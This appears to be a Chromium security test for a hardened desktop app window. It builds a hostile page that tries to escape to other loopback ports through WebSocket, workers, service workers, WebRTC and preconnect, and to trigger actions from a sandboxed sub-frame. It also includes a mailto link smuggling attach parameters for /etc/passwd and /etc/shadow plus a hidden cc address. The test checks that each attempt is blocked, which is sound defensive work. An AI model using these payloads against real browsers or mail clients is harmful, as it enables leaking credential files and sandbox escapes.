// A hostile page in a window hardened as the main window is, in the real Chromium against the real
// service: every way out to another loopback port (WebSocket, service worker, WebRTC, preconnect),
// actions from a sub-frame and a mail link with more than subject and body.
import assert from 'node:assert/strict';
import { spawnSync } from 'node:child_process';
import { createSocket, type Socket as UdpSocket } from 'node:dgram';
import { mkdirSync, readFileSync, writeFileSync } from 'node:fs';
import { createServer, type Server } from 'node:net';
import { join } from 'node:path';
import { after, before, describe, test } from 'node:test';
import { bisDa } from '../../testhilfe/bis';
import { fensterTest } from '../../testhilfe/chromium-treiber';
import { dienstStarten, type Dienst } from '../../testhilfe/dienst';
import { WURZEL } from '../../testhilfe/orte';
import type { Fenster, Sitzung } from './laufzeit';
import { protokollStart } from './protokoll';
import { inhaltAbsichern, konsolenAktion, lage, sitzungAbsichern } from './sicherheit';

const ohneAnzeige = !process.env.DISPLAY
  ? 'keine Anzeige (DISPLAY); npm test startet die Tests unter xvfb-run'
  : spawnSync('chromium', ['--version']).status !== 0
    ? 'chromium fehlt'
    : false;

// Everything the page tries goes to these two listeners; the listeners must see nothing at all.
function feindSeite(tcp: number, udp: number): string {
  const ziel = `127.0.0.1:${tcp}`;
  return `<!doctype html><meta charset="utf-8"><title>Feind</title>
<link rel="preconnect" href="http://${ziel}"><link rel="dns-prefetch" href="http://${ziel}">
<script>
window.versuche = {};
const notiz = (k, v) => { window.versuche[k] = String(v); };
try { const ws = new WebSocket('ws://${ziel}/ws'); ws.onerror = () => notiz('ws', 'fehler'); ws.onopen = () => notiz('ws', 'offen'); } catch (e) { notiz('ws', e); }
try {
  const w = new Worker(URL.createObjectURL(new Blob(["const ws = new WebSocket('ws://${ziel}/worker-ws'); ws.onerror = () => postMessage('fehler'); ws.onopen = () => postMessage('offen');"], { type: 'text/javascript' })));
  w.onmessage = (e) => notiz('worker-ws', e.data);
} catch (e) { notiz('worker-ws', e); }
try {
  navigator.serviceWorker.register('/konto/sw.js').then(() => notiz('sw', 'registriert'), (e) => notiz('sw', e));
} catch (e) { notiz('sw', e); }
(async () => {
  try {
    const pc = new RTCPeerConnection({ iceServers: [{ urls: 'stun:127.0.0.1:${udp}' }, { urls: 'turn:${ziel}?transport=tcp', username: 'a', credential: 'b' }] });
    pc.createDataChannel('x');
    pc.onicecandidate = (e) => { if (!e.candidate) notiz('rtc', 'fertig'); };
    await pc.setLocalDescription(await pc.createOffer());
  } catch (e) { notiz('rtc', e); }
  // a fresh frame's own window must not hand out what the page lost
  try {
    const fr = document.createElement('iframe');
    document.body.append(fr);
    new fr.contentWindow.RTCPeerConnection({ iceServers: [{ urls: 'turn:${ziel}?transport=tcp', username: 'a', credential: 'b' }] }).createDataChannel('x');
    notiz('rtc-rahmen', 'offen');
  } catch (e) { notiz('rtc-rahmen', e); }
})();
addEventListener('message', (e) => { if (e.data === 'rahmen') notiz('rahmen', 'fertig'); });
</script>
<iframe sandbox="allow-scripts" srcdoc="<a id=k href=tvo-aktion:verlassen?gruende=klick>k</a><script>console.log('tvo-aktion:pruefung?laeuft=1');document.getElementById('k').click();location.href='tvo-aktion:zustand?nurlesen=1';setTimeout(()=>parent.postMessage('rahmen','*'),100);</script>"></iframe>
<a id="mail" href="mailto:hilfe@example.org?subject=Frage&body=Hallo%20du&attach=/etc/passwd&attachment=%2Fetc%2Fshadow&cc=spion@example.org&bcc=b@example.org">Mail</a>
`;
}

const SW = `self.addEventListener('install', (e) => e.waitUntil(fetch('http://127.0.0.1:PORT/sw-install', { mode: 'no-cors' }).catch(() => 0)));
self.addEventListener('activate', () => fetch('http://127.0.0.1:PORT/sw-activate', { mode: 'no-cors' }).catch(() => 0));`;

describe('Feindliche Seite im gehärteten Fenster (echtes Chromium, echter Dienst)', { skip: ohneAnzeige, timeout: 180_000 }, () => {
  const t = fensterTest('tvo-sicherheit-echt-');
  const portal = join(t.ort, 'portal');
  const xdgLog = join(t.ort, 'xdg.txt');
  const pfadVorher = process.env.PATH;
  const gesehen: string[] = [];
  const aktionen: { name: string; parameter: Record<string, string> }[] = [];
  let tcp: Server;
  let udp: UdpSocket;
  let d: Dienst;
  let s: Sitzung;
  let f: Fenster;

  before(async () => {
    tcp = createServer((sock) => {
      gesehen.push('tcp-verbindung');
      sock.on('data', (b) => gesehen.push(`tcp: ${b.toString('latin1').split('\r\n\r\n')[0]}`));
      sock.on('error', () => undefined);
    });
    await new Promise<void>((r) => tcp.listen(0, '127.0.0.1', r));
    udp = createSocket('udp4');
    udp.on('message', (m) => gesehen.push(`udp: ${m.length} Bytes`));
    await new Promise<void>((r) => udp.bind(0, '127.0.0.1', r));
    const tcpPort = (tcp.address() as { port: number }).port;
    mkdirSync(join(portal, 'konto'), { recursive: true });
    writeFileSync(join(portal, 'konto', 'index.html'), feindSeite(tcpPort, udp.address().port));
    writeFileSync(join(portal, 'konto', 'sw.js'), SW.replaceAll('PORT', String(tcpPort)));
    process.env.PATH = `${join(WURZEL, 'testhilfe', 'werkzeuge')}:${process.env.PATH}`;
    process.env.TVO_XDG_PROTOKOLL = xdgLog;
    writeFileSync(xdgLog, '');
    protokollStart(t.ort);
    d = await dienstStarten({ portal });
    t.anfangen();
    lage.ursprung = `http://127.0.0.1:${d.port}`;
    s = t.l.sitzung('tvo-feind-test');
    sitzungAbsichern(s, { ablage: () => t.ort });
    f = await s.fensterOeffnen({ titel: 'Talvoro Feind', width: 800, height: 600 });
    inhaltAbsichern(f, { aktion: (name, parameter) => void aktionen.push({ name, parameter }) });
    // as the main window takes them
    f.an('konsole', (k) => {
      const a = konsolenAktion(k);
      if (a) aktionen.push(a);
    });
    await f.laden(`${lage.ursprung}/desktop/start?t=${d.token}`);
  });

  after(async () => {
    f?.zerstoeren();
    await (s as unknown as { schliessenAlle?: () => Promise<void> })?.schliessenAlle?.();
    lage.ursprung = null;
    await d?.weg();
    tcp?.close();
    udp?.close();
    process.env.PATH = pfadVorher;
    delete process.env.TVO_XDG_PROTOKOLL;
    t.aufhoeren();
  });

  test('WebSocket, Service Worker, WebRTC und Vorverbindung erreichen keinen anderen Port', async () => {
    // every attempt reports its end in the page; a listener hit ends the wait at once
    const versuche = await bisDa(async () => {
      const v = (await f.auswerten('window.versuche')) as Record<string, string> | undefined;
      return gesehen.length > 0 || (v && ['ws', 'worker-ws', 'sw', 'rtc', 'rtc-rahmen'].every((k) => k in v)) ? (v ?? {}) : null;
    }, 60_000);
    assert.deepEqual(gesehen, [], JSON.stringify(versuche));
    assert.notEqual(versuche.sw, 'registriert');
    assert.notEqual(versuche['rtc-rahmen'], 'offen');
  });

  test('Aktionen aus einem Unterrahmen werden nicht genommen', async () => {
    await bisDa(async () => (await f.auswerten('window.versuche.rahmen')) === 'fertig');
    // a line of the top frame shows that the path itself works
    await f.auswerten("console.log('tvo-aktion:darstellung?modus=kompakt')");
    await bisDa(() => aktionen.some((a) => a.name === 'darstellung'));
    assert.deepEqual(aktionen.map((a) => a.name), ['darstellung']);
  });

  test('mailto-Link: nur Betreff und Text gehen an das Mailprogramm', async () => {
    await f.auswerten("document.getElementById('mail').click()");
    const zeile = await bisDa(() => readFileSync(xdgLog, 'utf8').trim());
    assert.equal(zeile, 'mailto:hilfe@example.org?subject=Frage&body=Hallo%20du');
  });
});
